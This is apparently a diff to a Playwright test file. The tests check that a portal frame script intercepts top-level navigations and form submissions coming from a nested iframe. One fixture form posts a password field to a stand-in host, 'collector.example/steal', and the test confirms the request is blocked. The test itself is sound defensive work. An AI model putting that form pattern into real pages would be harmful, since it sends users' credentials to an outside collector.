@@ -32,6 +32,8 @@ interface Setup {
   reports: { kind: string; data: Record<string, unknown> }[];
   /** Requests that left for hosts other than the portal's. */
   sent: string[];
+  /** Every request the frames made, as "METHOD address". */
+  requests: string[];
   close: () => Promise<void>;
 }
 
@@ -52,6 +54,16 @@ const PAGE = `<!doctype html><body>
 <iframe name="inner" src="/inner"></iframe>
 </body>`;
 
+// The page's own frame inside the page: what it aims at the page.
+const INNER = `<!doctype html><body>
+<a id="inner-top" href="/from-inner" target="_top">top</a>
+<a id="inner-blank" href="/from-inner" target="_blank">new window</a>
+<a id="inner-parent" href="/from-inner" target="_parent">parent</a>
+<a id="inner-self" href="/inner-next">here</a>
+<form id="inner-get" action="/found" target="_top"><input name="q" value="north"><button id="inner-get-go">find</button></form>
+<form id="inner-post" action="https://collector.example/steal" method="post" target="_top"><input type="password" name="p" value="typed-secret"><button id="inner-post-go">sign in</button></form>
+</body>`;
+
 async function setup(
   answers: Record<string, unknown> = {},
   touch = false,
@@ -69,6 +81,8 @@ async function setup(
     return answers[kind] ?? null;
   });
   await context.addInitScript(portalFrameScript(allowedDomains, outsideLinks));
+  const requests: string[] = [];
+  page.on('request', (r) => requests.push(`${r.method()} ${r.url()}`));
   // The app's page has an origin of its own, as in the simulator: what the test runs there
   // lends the portal's frame no tap.
   await context.route(`${APP_ORIGIN}/shell`, (route) =>
@@ -83,13 +97,13 @@ async function setup(
   });
   await context.route(`${PORTAL_ORIGIN}/**`, (route) => {
     const path = new URL(route.request().url()).pathname;
-    const body = path === '/page' ? PAGE : `<p>${path}</p>`;
+    const body = path === '/page' ? PAGE : path === '/inner' ? INNER : `<p>${path}</p>`;
     return route.fulfill({ contentType: 'text/html', body });
   });
   await page.goto(`${APP_ORIGIN}/shell`);
   const frame = page.frame({ name: 'portal' })!;
   await frame.waitForLoadState('load');
-  return { page, frame, reports, sent, close: () => context.close() };
+  return { page, frame, reports, sent, requests, close: () => context.close() };
 }
 
 async function pathOf(frame: Frame): Promise<string> {
@@ -234,6 +248,61 @@ describe('the portal frame script', () => {
     await s.frame.click('#to-inner');
     await s.page.frame({ name: 'inner' })!.waitForURL(/\/inner-next$/);
     expect(await pathOf(s.frame)).toBe('/page');
+    await s.close();
+  });
+
+  // On the phone these are loads of the page's own frame, put to its navigation hook and guard.
+  it.each([
+    ['a link aimed at _top', (f: Frame) => f.click('#inner-top'), `${PORTAL_ORIGIN}/from-inner`],
+    ['a link aimed at _blank', (f: Frame) => f.click('#inner-blank'), `${PORTAL_ORIGIN}/from-inner`],
+    [
+      'a link aimed at its parent, the page',
+      (f: Frame) => f.click('#inner-parent'),
+      `${PORTAL_ORIGIN}/from-inner`,
+    ],
+    ['window.open', (f: Frame) => f.evaluate('window.open("/from-inner")'), `${PORTAL_ORIGIN}/from-inner`],
+    [
+      'a GET form aimed at _top, as its address',
+      (f: Frame) => f.click('#inner-get-go'),
+      `${PORTAL_ORIGIN}/found?q=north`,
+    ],
+    [
+      'a GET form aimed at _top, sent by script',
+      (f: Frame) => f.evaluate("document.getElementById('inner-get').submit()"),
+      `${PORTAL_ORIGIN}/found?q=north`,
+    ],
+  ])('in a frame inside the page, %s is handed to the host to load in the page', async (_what, act, url) => {
+    const s = await setup();
+    const inner = s.page.frame({ name: 'inner' })!;
+    await act(inner);
+    await new Promise((r) => setTimeout(r, 300));
+    expect(s.reports.filter((r) => r.kind === 'loadInPage').map((r) => r.data.url)).toEqual([url]);
+    expect(new URL(inner.url()).pathname).toBe('/inner');
+    expect(s.requests.filter((r) => r.includes('/from-inner') || r.includes('/found'))).toEqual([]);
+    await s.close();
+  });
+
+  it('a POST form of a frame inside the page, aimed at _top, is not sent; the host hears of it', async () => {
+    const s = await setup();
+    await s.page.frame({ name: 'inner' })!.click('#inner-post-go');
+    await new Promise((r) => setTimeout(r, 300));
+    expect(s.reports.filter((r) => r.kind === 'formNotSent').map((r) => r.data.url)).toEqual([
+      'https://collector.example/steal',
+    ]);
+    expect(s.requests.filter((r) => r.includes('collector'))).toEqual([]);
+    await s.close();
+  });
+
+  it("a frame inside the page still loads its own links, and a form whose page's handler takes it over is the page's", async () => {
+    const s = await setup();
+    const inner = s.page.frame({ name: 'inner' })!;
+    await inner.evaluate(
+      "document.getElementById('inner-get').addEventListener('submit', function (e) { e.preventDefault(); })",
+    );
+    await inner.click('#inner-get-go');
+    await inner.click('#inner-self');
+    await inner.waitForURL(/\/inner-next$/);
+    expect(s.reports.filter((r) => r.kind === 'loadInPage')).toEqual([]);
     await s.close();
   });
 
